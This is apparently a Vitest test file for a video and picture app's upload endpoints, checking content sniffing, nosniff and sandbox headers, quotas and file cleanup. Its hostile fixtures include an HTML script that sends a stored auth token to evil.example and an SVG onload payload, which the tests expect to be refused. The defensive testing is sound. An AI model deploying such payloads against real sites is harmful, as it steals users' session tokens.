// @vitest-environment node
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { createServer } from './app';
import { sampleBytes, sampleFile, useTestServer, type SampleKind } from './testing';
import { sniffType, TOTAL_QUOTA_MESSAGE, UPLOAD_POLICY, USER_QUOTA_MESSAGE } from './uploads';

const server = useTestServer();

const POST = 500;
/** Every path that takes a file, with what it takes and where its answer says the file is. */
const PATHS = [
  { name: 'the analysis upload', path: '/upload', kind: 'webm' as SampleKind, address: async (body: any, token: string) => (await get('/getUrl/' + body.id, token)).json() },
  { name: 'a shared clip', path: '/community/shareClip', kind: 'webm' as SampleKind, address: async (body: any) => (await get('/community/getShareClipUrl?shareId=' + body)).json() },
  { name: 'the avatar', path: '/user/uploadAvatar', kind: 'png' as SampleKind, address: async (body: any) => body },
  { name: 'a comment picture', path: `/community/addComment?postId=${POST}&text=${encodeURIComponent('看图')}`, kind: 'jpeg' as SampleKind, address: async (body: any) => body.imageUrl },
];

const get = (p: string, token?: string, headers: Record<string, string> = {}) => fetch(p.startsWith('http') ? p : server.base + p, { headers: { ...headers, ...(token ? { Authorization: 'Bearer ' + token } : {}) } });

async function upload(base: string, p: string, file: Blob, token: string) {
  const form = new FormData();
  form.append('techType', 'zhengshou');
  form.append('file', file, 'file');
  const res = await fetch(base + p, { method: 'POST', body: form, headers: { Authorization: 'Bearer ' + token } });
  return { status: res.status, body: await res.json() };
}

const filesIn = (dir: string) => (fs.existsSync(dir) ? fs.readdirSync(dir) : []);

const HTML = '<!doctype html><script>fetch("https://evil.example/?t="+localStorage.auth_token)</script>';
const SVG = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>';

describe('uploaded files are data', () => {
  const hostile = [
    ['an HTML page declared as a video', new Blob([HTML], { type: 'video/webm' })],
    ['an HTML page declared as a picture', new Blob([HTML], { type: 'image/png' })],
    ['an SVG declared as an SVG', new Blob([SVG], { type: 'image/svg+xml' })],
    ['an SVG with no declared type', new Blob([SVG], { type: 'application/octet-stream' })],
    ['a real picture declared as a page', sampleFile('png', 'text/html')],
  ] as const;
  const cases = PATHS.flatMap((p) => hostile.map(([what, file]) => [p.name, what, p.path, file] as const));

  it.each(cases)('%s refuses %s and keeps nothing', async (_path, _what, p, file) => {
    const token = await server.tokenOf(1);
    const res = await upload(server.base, p, file, token);
    expect(res.status).toBe(400);
    expect(res.body.message).toMatch(/^请上传(视频|图片)文件$/);
    expect(filesIn(server.ctx.uploads.dir)).toEqual([]);
  });

  it('refuses a picture as a video and a video as a picture', async () => {
    const token = await server.tokenOf(1);
    expect((await upload(server.base, '/upload', sampleFile('png'), token)).status).toBe(400);
    expect((await upload(server.base, '/user/uploadAvatar', sampleFile('webm'), token)).status).toBe(400);
  });

  it.each(PATHS)('$name keeps the file on disk and serves it with the type of its bytes, nosniff and a sandbox', async ({ path: p, kind, address }) => {
    const token = await server.tokenOf(1);
    // Declared with no useful type: the bytes decide.
    const res = await upload(server.base, p, sampleFile(kind, 'application/octet-stream', 4000), token);
    expect(res.status).toBe(200);
    const stored = filesIn(server.ctx.uploads.dir);
    expect(stored).toHaveLength(1);
    expect(fs.readFileSync(path.join(server.ctx.uploads.dir, stored[0]))).toEqual(Buffer.from(sampleBytes(kind, 4000)));

    const url = await address(res.body, token);
    const file = await get(url);
    expect(file.status).toBe(200);
    expect(file.headers.get('content-type')).toBe({ webm: 'video/webm', mp4: 'video/mp4', png: 'image/png', jpeg: 'image/jpeg' }[kind]);
    expect(file.headers.get('x-content-type-options')).toBe('nosniff');
    expect(file.headers.get('content-security-policy')).toBe(UPLOAD_POLICY);
    expect(file.headers.get('content-disposition')).toBe('inline');
    expect(Buffer.from(await file.arrayBuffer())).toEqual(Buffer.from(sampleBytes(kind, 4000)));
    // A video element seeks by ranges.
    const part = await get(url, undefined, { Range: 'bytes=0-3' });
    expect(part.status).toBe(206);
    expect([...new Uint8Array(await part.arrayBuffer())]).toEqual([...sampleBytes(kind).subarray(0, 4)]);
  });

  it('removes the file with its record, and a replaced avatar', async () => {
    const token = await server.tokenOf(1);
    const record = (await upload(server.base, '/upload', sampleFile('mp4'), token)).body;
    await upload(server.base, '/user/uploadAvatar', sampleFile('png'), token);
    const avatar = (await upload(server.base, '/user/uploadAvatar', sampleFile('jpeg'), token)).body;
    expect(filesIn(server.ctx.uploads.dir)).toHaveLength(2);
    await fetch(server.base + '/remove/' + record.id, { method: 'DELETE', headers: { Authorization: 'Bearer ' + token } });
    expect(filesIn(server.ctx.uploads.dir)).toEqual([avatar.split('/').pop()]);
  });

  it.each([
    ['PNG', [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a], 'image', 'image/png'],
    ['GIF', [...Buffer.from('GIF89a')], 'image', 'image/gif'],
    ['WebP', [...Buffer.from('RIFF'), 0, 0, 0, 0, ...Buffer.from('WEBP')], 'image', 'image/webp'],
    ['QuickTime', [0, 0, 0, 0x14, ...Buffer.from('ftypqt  ')], 'video', 'video/quicktime'],
    ['Matroska', [0x1a, 0x45, 0xdf, 0xa3, ...Buffer.from('matroska')], 'video', 'video/x-matroska'],
    ['an AVI', [...Buffer.from('RIFF'), 0, 0, 0, 0, ...Buffer.from('AVI ')], 'video', null],
    ['a PDF', [...Buffer.from('%PDF-1.7')], 'image', null],
    ['HTML behind a byte-order mark', [0xef, 0xbb, 0xbf, ...Buffer.from('<html>')], 'video', null],
  ] as const)('tells %s by its first bytes', (_name, head, kind, type) => {
    expect(sniffType(Buffer.from(head), kind)).toBe(type);
  });
});

describe('upload quotas', () => {
  let app: Awaited<ReturnType<typeof createServer>>;
  let base: string;
  let dataDir: string;
  const token = async (userId: number) => (await (await fetch(base + '/__test/token', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ userId }) })).json()).access_token;

  beforeAll(async () => {
    dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'kestrio-quota-'));
    app = await createServer({ testHooks: true, log: () => {}, dataDir, userQuota: 10_000, totalQuota: 14_000 });
    base = await app.listen(0);
  });
  afterAll(async () => {
    await app.close();
    fs.rmSync(dataDir, { recursive: true, force: true });
  });

  it('refuses past the user quota and the total with a message the app shows, keeping nothing of the refused file', async () => {
    const one = await token(1);
    const two = await token(2);
    const dir = path.join(dataDir, 'uploads');
    expect((await upload(base, '/community/shareClip', sampleFile('webm', 'video/webm', 6000), one)).status).toBe(200);
    // Over the user's 10,000 bytes: a 500 with a message is what the upload helper shows.
    expect(await upload(base, '/community/shareClip', sampleFile('webm', 'video/webm', 6000), one)).toEqual({ status: 500, body: { message: USER_QUOTA_MESSAGE } });
    expect(filesIn(dir)).toHaveLength(1);
    // Another user still has room of their own, until the total is reached.
    expect((await upload(base, '/community/shareClip', sampleFile('webm', 'video/webm', 6000), two)).status).toBe(200);
    expect(await upload(base, '/user/uploadAvatar', sampleFile('png', 'image/png', 3000), two)).toEqual({ status: 500, body: { message: TOTAL_QUOTA_MESSAGE } });
    expect(filesIn(dir)).toHaveLength(2);
    // A small picture still fits.
    expect((await upload(base, '/user/uploadAvatar', sampleFile('png', 'image/png', 1000), two)).status).toBe(200);
  });

  it('writes into the configured folder, keeps it at close, and clears files a reset dropped', async () => {
    const dir = path.join(dataDir, 'uploads');
    expect(filesIn(dir).length).toBeGreaterThan(0);
    await fetch(base + '/__test/reset', { method: 'POST' });
    expect(filesIn(dir)).toEqual([]);
  });

  it('uses a temporary folder of its own by default and removes it at close', async () => {
    const own = await createServer({ log: () => {} });
    const dir = own.ctx.uploads.dir;
    expect(dir.startsWith(os.tmpdir())).toBe(true);
    expect(fs.existsSync(dir)).toBe(true);
    await own.close();
    expect(fs.existsSync(dir)).toBe(false);
  });
});
